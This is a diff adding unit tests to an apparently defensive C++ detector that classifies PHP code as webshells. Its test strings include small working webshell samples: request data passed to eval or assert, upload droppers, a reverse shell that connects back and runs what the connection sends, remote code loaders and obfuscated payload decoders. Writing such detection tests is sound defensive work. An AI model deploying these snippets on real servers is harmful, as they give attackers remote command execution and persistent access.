@@ -108,6 +108,15 @@ TEST(PhpFlow, RequestDataReachingASinkIsBlack) {
        "<?php $it = new CallbackFilterIterator(new ArrayIterator(array($_POST['c'])), 'assert');\n"
        "foreach ($it as $x) {}",
        Strength::kBlack},
+      {"ArrayObject sorted by a code sink",
+       "<?php $a = new ArrayObject(array('x', $_REQUEST['p'])); $a->uasort('assert');", Strength::kBlack,
+       "flow_php_request_to_eval"},
+      {"YAML tag callback", "<?php $t = $_GET['t']; $y = \"a: !{$t} x\";\n"
+                            "yaml_parse($y, 0, $n, array('!' . $t => 'assert'));",
+       Strength::kBlack, "flow_php_request_to_eval"},
+      {"stylesheet calling assert", "<?php $x = '<x:value-of select=\"php:function(\\'assert\\', string(.))\"/>';\n"
+                                    "$p = new XSLTProcessor(); $p->registerPHPFunctions(); $p->importStyleSheet($x);",
+       Strength::kBlack, "flow_php_xslt_code"},
       {"truncated file", "<?php if (isset($_POST['x'])) { eval($_POST['x']); } else { echo '<div class=\"",
        Strength::kBlack},
       {"html around code", "<html><body><?php system($_GET['c']); ?></body></html>", Strength::kBlack},
@@ -118,6 +127,81 @@ TEST(PhpFlow, RequestDataReachingASinkIsBlack) {
       {"request field given a default under a condition",
        "<?php if (empty($_POST['cmd'])) { $_POST['cmd'] = 'id'; }\npassthru($_POST['cmd']);", Strength::kBlack},
   });
+}
+
+TEST(PhpFlow, FormFieldsArriveAsGlobalsUnderRegisterGlobals) {
+  Check({
+      {"command field run", "<form method=\"post\"><input type=\"text\" name=\"command\"></form>\n"
+                            "<?php if (!empty($command)) { if ($command == 'ls') $command .= ' -F'; system($command); }",
+       Strength::kBlack, "flow_php_request_to_command"},
+      {"field echoed by the page's own code", "<?php echo \"<textarea name='code'></textarea>\"; eval($code);",
+       Strength::kBlack, "flow_php_request_to_eval"},
+      {"field name given a value first", "<input name=\"command\">\n<?php $command = 'uptime'; system($command);",
+       Strength::kNone},
+      {"field read inside a function, not a global there",
+       "<input name=\"cmd\">\n<?php function run() { system($cmd); }", Strength::kNone},
+  });
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<input name=\"c\"><?php system($c);"));
+}
+
+TEST(PhpFlow, UploadsThatLetTheClientPlaceAScript) {
+  Check({
+      {"upload stored as a script", "<input name=\"userfile\" type=\"file\">\n"
+                                    "<?php move_uploaded_file($userfile, 'entry.php');",
+       Strength::kBlack, "flow_php_upload_to_script"},
+      {"client's name under a fixed folder, type unchecked",
+       "<?php $n = $_FILES['f']['name']; move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . $n);",
+       Strength::kSuspicious, "flow_php_upload_client_name"},
+      {"client's name with its extension checked",
+       "<?php $n = $_FILES['f']['name']; if (!in_array(strtolower(pathinfo($n, PATHINFO_EXTENSION)), $ok)) exit;\n"
+       "move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . $n);",
+       Strength::kNone},
+      {"server's own name with a fixed extension",
+       "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . md5($_FILES['f']['name']) . '.jpg');",
+       Strength::kNone},
+      {"remote file copied into a script", "<?php echo copy('http://example.test/s.txt', 'cache.php');",
+       Strength::kBlack, "flow_php_remote_dropper"},
+  });
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php echo copy('http://example.test/s.txt', 'cache.php');"));
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<input name=\"f\" type=\"file\"><?php move_uploaded_file($f, 'a.php');"));
+  // A licence header's address and a copy far below it: no reason to parse.
+  EXPECT_FALSE(WorthParsing(Language::kPhp, "<?php\n// see https://example.test/licence\n" +
+                                                std::string(600, ' ') + "\ncopy($from, $to);"));
+}
+
+TEST(PhpFlow, CommandsReadFromAConnectionAreABackConnectShell) {
+  Check({
+      {"connect back and run what arrives",
+       "<?php $s = fsockopen('203.0.113.9', 4444);\nwhile ($c = fgets($s, 1024)) { fwrite($s, shell_exec(trim($c))); }",
+       Strength::kBlack, "flow_php_socket_command"},
+      {"socket extension, proc_open", "<?php $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);\n"
+                                      "socket_connect($s, $host, $port); $cmd = socket_read($s, 2048);\n"
+                                      "$p = proc_open($cmd, $spec, $pipes);",
+       Strength::kBlack, "flow_php_socket_command"},
+      // An HTTP client: what the peer sends is printed and saved, never run.
+      {"page fetched over a socket", "<?php $s = fsockopen('example.test', 80); fwrite($s, \"GET / HTTP/1.0\\r\\n\\r\\n\");\n"
+                                     "$b = ''; while (!feof($s)) { $b .= fgets($s, 1024); } echo $b;\n"
+                                     "file_put_contents('/tmp/page.html', $b); exec('gzip /tmp/page.html');",
+       Strength::kNone},
+  });
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php $s = fsockopen($h, 80); system(fgets($s));"));
+}
+
+TEST(PhpFlow, CodeFetchedFromAFixedAddressAndRunIsBlack) {
+  Check({
+      {"loader polling an address", "<?php $u = 'http://example.test/x.txt';\n"
+                                    "while ($code = file_get_contents($u)) { @eval($code); sleep(5); }",
+       Strength::kBlack, "flow_php_remote_code"},
+      {"fetched, trimmed and decoded", "<?php $c = curl_init('https://example.test/p');\n"
+                                       "$b = trim(curl_exec($c)); assert(base64_decode($b));",
+       Strength::kBlack, "flow_php_remote_code"},
+      // An installer that runs one field of its vendor's update notice: not the fetched text as served.
+      {"a piece cut out of a fetched text", "<?php function field($s, $i) { $p = explode('|', $s); return $p[$i]; }\n"
+                                            "$u = file_get_contents('http://example.test/update.txt');\n"
+                                            "eval(field($u, 4));",
+       Strength::kNone},
+  });
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php eval(file_get_contents('http://example.test/1.txt'));"));
 }
 
 TEST(PhpFlow, SinkNamesBuiltFromLiteralsAreFolded) {
@@ -133,6 +217,23 @@ TEST(PhpFlow, SinkNamesBuiltFromLiteralsAreFolded) {
       {"character table", "<?php $t = 'abcdefghijklmnopqrstuvwxyz'; $f = $t[0].$t[18].$t[18].$t[4].$t[17].$t[19];"
                           " $f($_POST['x']);",
        Strength::kBlack},
+      {"offset past the end of a table reads empty",
+       "<?php $t = 'YXNz' . 'ert'; $f = base64_decode($t[0] . $t[1] . $t[2] . $t[3]) . $t[4] . $t[5] . $t[6] . $t[7];"
+       " $f($_POST['x']);",
+       Strength::kBlack, "flow_php_request_to_eval"},
+      {"request array kept in ${\"GLOBALS\"} under a name from a table",
+       "<?php ${\"\\x47LOBALS\"}['t'] = 'pq';\n$GLOBALS[$GLOBALS['t'][0]] = $_COOKIE;\n"
+       "function dec($d, $k) { $o = ''; for ($i = 0; $i < strlen($d); $i++) $o .= chr(ord($d[$i]) ^ ord($k[0]));"
+       " return $o; }\n"
+       "foreach ($GLOBALS[$GLOBALS['t'][0]] as $k => $v) { $p = $v; }\n"
+       "$p = unserialize(dec(base64_decode($p), 'k')); eval($p['c']);",
+       Strength::kBlack, "flow_php_request_to_eval"},
+      {"name completed through a by-reference parameter",
+       "<?php function grow(&$v) { $v = $v . 'rt'; }\n$a = 'asse'; grow($a); $a($_GET['c']);", Strength::kBlack,
+       "flow_php_request_to_eval"},
+      {"superglobal named from a character table",
+       "<?php $t = 'st_op'; $n = strtoupper($t[2] . $t[4] . $t[3] . $t[0] . $t[1]); eval(${$n}['k']);",
+       Strength::kBlack, "flow_php_request_to_eval"},
       {"implode of a literal array", "<?php $f = implode('', array('as', 'se', 'rt')); $f($_POST['x']);",
        Strength::kBlack},
       {"str_replace", "<?php $f = str_replace('x', '', 'axsxsxexrxt'); $f($_POST['x']);", Strength::kBlack},
@@ -192,11 +293,39 @@ TEST(PhpFlow, WeakerEvidenceIsSuspicious) {
       {"request data to a name built at run time",
        "<?php $n = str_replace('-', '', $cfg); $n($_POST['x']);", Strength::kSuspicious,
        "flow_php_obfuscated_call"},
+      {"request data to a name appended to in a loop",
+       "<?php $p = array('a', 's', 's', 'e', 'r', 't'); $f = '';\n"
+       "for ($i = 0; $i < count($p); $i++) { $f .= $f . $p[$i]; }\n$f($_REQUEST['c']);",
+       Strength::kSuspicious, "flow_php_obfuscated_call"},
+      {"code cut out of a class's doc comment",
+       "<?php\n/** run: $x = 1; */\nclass T {}\n$r = new ReflectionClass('T');\n"
+       "$c = $r->getDocComment(); eval(substr($c, strpos($c, 'run:') + 4, 8));",
+       Strength::kSuspicious, "flow_php_obfuscated_eval"},
+      {"mail to request-named addresses with request text",
+       "<?php $to = explode(\"\\n\", $_POST['list']); foreach ($to as $a) { mail($a, $_POST['s'], $_POST['b']); }",
+       Strength::kSuspicious, "flow_php_request_mailer"},
+      {"request data to a name spelt from fixed and unknown pieces",
+       "<?php $n = substr($seed, 3, 1) . chr(115) . chr(115); $n($_GET['a']);", Strength::kSuspicious,
+       "flow_php_obfuscated_call"},
   });
 }
 
 TEST(PhpFlow, LegitimateShapesStayClean) {
   Check({
+      {"ArrayObject sorted by a comparison", "<?php $a = new ArrayObject($_POST['rows']); $a->uasort('strcmp');",
+       Strength::kNone},
+      {"stylesheet calling a formatter", "<?php $x = 'php:function(\"ucfirst\", string(.))';\n"
+                                         "$p = new XSLTProcessor(); $p->registerPHPFunctions();",
+       Strength::kNone},
+      {"by-reference parameter given a harmless name", "<?php function pick(&$f) { $f = 'trim'; }\n"
+                                                       "$g = 'x'; pick($g); echo $g($_GET['q']);",
+       Strength::kNone},
+      {"configured callback read from a table with a built path beside it",
+       "<?php $GLOBALS['cfg'] = array('js' => $root . '/app.js');\n"
+       "function fail() { $cb = $GLOBALS['cfg']['callback']; $cb($_POST['token']); }",
+       Strength::kNone},
+      {"contact form to a fixed address", "<?php mail('office@example.test', $_POST['subject'], $_POST['text']);",
+       Strength::kNone},
       {"eval of a plain literal", "<?php eval('$x = 1 + 2; echo $x;');", Strength::kNone},
       {"created function that only formats", "<?php usort($rows, create_function('$a,$b', 'return strcmp($a[0], $b[0]);'));",
        Strength::kNone},
@@ -318,6 +447,11 @@ TEST(PhpFlow, GateParsesOnlyWhatCanHoldAFlow) {
       {"<?php $a = (int) ($_GET['a']) + (string)($b);", false},              // casts, not calls
       {"<?php forward_static_call_array($n, array($_REQUEST['q']));", true},  // more callback takers
       {"<?php array_udiff($a, array($_POST['q']), $cb);", true},
+      // A small script that runs code and spells out names: its source may be built where no needle sees it.
+      {"<?php $t = 'st_op'; $n = $t[2] . $t[4] . $t[3] . $t[0] . $t[1]; eval(${$n}['k']);", true},
+      {"<?php $s = \"$\"; $s .= \"_PO\" . \"ST['k']\"; eval(\"return \" . $s . \";\");", true},
+      {"<?php $f = 'Q5'^ABC; $f($x); eval($y);", true},
+      {"<?php $row = $a[$i] . $b; eval($code);", false},  // no name spelt out of a table
   };
   for (const auto& c : cases) EXPECT_EQ(WorthParsing(Language::kPhp, c.code), c.want) << c.code;
 }
@@ -385,6 +519,9 @@ TEST(PhpFlow, LargeFilesAreReadWholeWhenAFlowCanSpanThem) {
   }
   const std::string packed = "<?php\neval(base64_decode('" + base64 + "'));\n" + Filler(20000);
   EXPECT_EQ(Analyze(Language::kPhp, packed).strength, Strength::kBlack) << Describe(Analyze(Language::kPhp, packed));
+  // The same with the decoder's name in escapes, called through a variable.
+  const std::string escaped = "<?php\n$d = \"\\x62\\141se64_decode\";\n@eval($d(\"" + base64 + "\"));\n" + Filler(20000);
+  EXPECT_EQ(Analyze(Language::kPhp, escaped).strength, Strength::kBlack) << Describe(Analyze(Language::kPhp, escaped));
 }
 
 }  // namespace
